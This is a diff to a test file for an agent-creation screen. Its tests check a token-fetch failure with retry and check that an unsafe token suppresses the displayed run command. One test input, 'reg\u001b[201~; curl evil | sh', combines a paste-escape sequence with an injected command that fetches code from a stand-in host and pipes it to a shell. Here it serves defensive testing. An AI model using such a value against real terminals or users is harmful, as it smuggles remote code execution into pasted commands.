@@ -404,13 +404,28 @@ describe('CreateAgentScreen', () => {
     expect(await screen.findByText('reg-456')).toBeTruthy();
   });
 
-  test('a failed first request leaves the token empty', async () => {
-    await open(null);
-    expect(screen.getByTestId('create_agent.run.text')).toHaveTextContent(
-      './wendra-agent start --server http://10.1.2.3:8787 --token  --interval 60',
-      { normalizer: (text: string) => text },
-    );
+  test('a failed first request shows no run line and offers a retry that brings it', async () => {
+    const gen = await open(null);
     expect(alertMock).toHaveBeenCalledTimes(1);
+    expect(screen.getByTestId('create_agent.token_missing')).toHaveTextContent(
+      /^The registration token could not be fetched, so there is no command to run yet\./,
+    );
+    expect(screen.queryByTestId('create_agent.token')).toBeNull();
+    expect(screen.queryByTestId('create_agent.run')).toBeNull();
+    gen.mockResolvedValueOnce('reg-789');
+    fireEvent.press(screen.getByTestId('create_agent.token_retry'));
+    expect(await screen.findByTestId('create_agent.run.text')).toHaveTextContent(
+      './wendra-agent start --server http://10.1.2.3:8787 --token reg-789 --interval 60',
+    );
+    expect(screen.queryByTestId('create_agent.token_missing')).toBeNull();
+  });
+
+  test('a token that cannot be pasted safely gives no run line, only a notice', async () => {
+    await open('reg\u001b[201~; curl evil | sh');
+    expect(screen.queryByTestId('create_agent.run')).toBeNull();
+    expect(screen.getByTestId('create_agent.run_unsafe')).toHaveTextContent(
+      'This command is not shown: a value in it holds characters that are not safe to paste into a terminal.',
+    );
   });
 });
 
